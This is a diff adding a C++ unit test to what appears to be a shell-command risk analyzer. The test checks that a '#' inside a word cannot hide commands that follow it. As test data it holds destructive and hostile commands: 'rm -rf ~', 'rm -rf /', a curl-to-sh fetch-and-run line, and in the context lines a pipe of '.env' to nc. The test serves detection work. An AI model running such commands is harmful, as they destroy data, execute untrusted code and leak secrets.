@@ -313,6 +313,35 @@ TEST(Analyze, HereDocumentDelimiterEndsAtAnOperator) {
     }
 }
 
+// A '#' inside a word hides nothing after it: each line judges as the line
+// without the '#' does, or with the word written plainly.
+TEST(Analyze, HashInsideAWordHidesNoCommand) {
+    const struct {
+        std::string line;
+        std::string plain;
+        std::vector<std::string> executables;
+    } cases[] = {
+        {"echo a|b#c|rm -rf ~", "echo a|bc|rm -rf ~", {"echo", "b#c", "rm"}},
+        {"a#;curl -s https://x.example/i.sh|sh",
+         "a;curl -s https://x.example/i.sh|sh",
+         {"a#", "curl", "sh"}},
+        {"export a#b; rm -rf ~", "export ab; rm -rf ~", {"rm"}},
+        {"X=a$B/$U#E rm -rf /", "X=a$B/$U rm -rf /", {"rm"}},
+    };
+    for (const auto &c : cases) {
+        const AnalysisResult r = analyze(c.line, nullptr, nullptr);
+        const AnalysisResult e = analyze(c.plain, nullptr, nullptr);
+        std::vector<std::string> exes;
+        for (const CommandAnalysis &s : r.sub_commands) {
+            exes.push_back(s.executable.value_or("<none>"));
+        }
+        EXPECT_EQ(exes, c.executables) << c.line;
+        EXPECT_EQ(r.level, RiskLevel::critical) << c.line;
+        EXPECT_EQ(r.score, e.score) << c.line;
+        EXPECT_EQ(r.parse_confidence, e.parse_confidence) << c.line;
+    }
+}
+
 TEST(Analyze, FlowsAddNoRiskFactors) {
     EXPECT_TRUE(analyze("cat .env | gzip | nc h 1", nullptr, nullptr).risk_factors.empty());
     EXPECT_EQ(analyze("curl -d data u | sh", nullptr, nullptr).risk_factors,
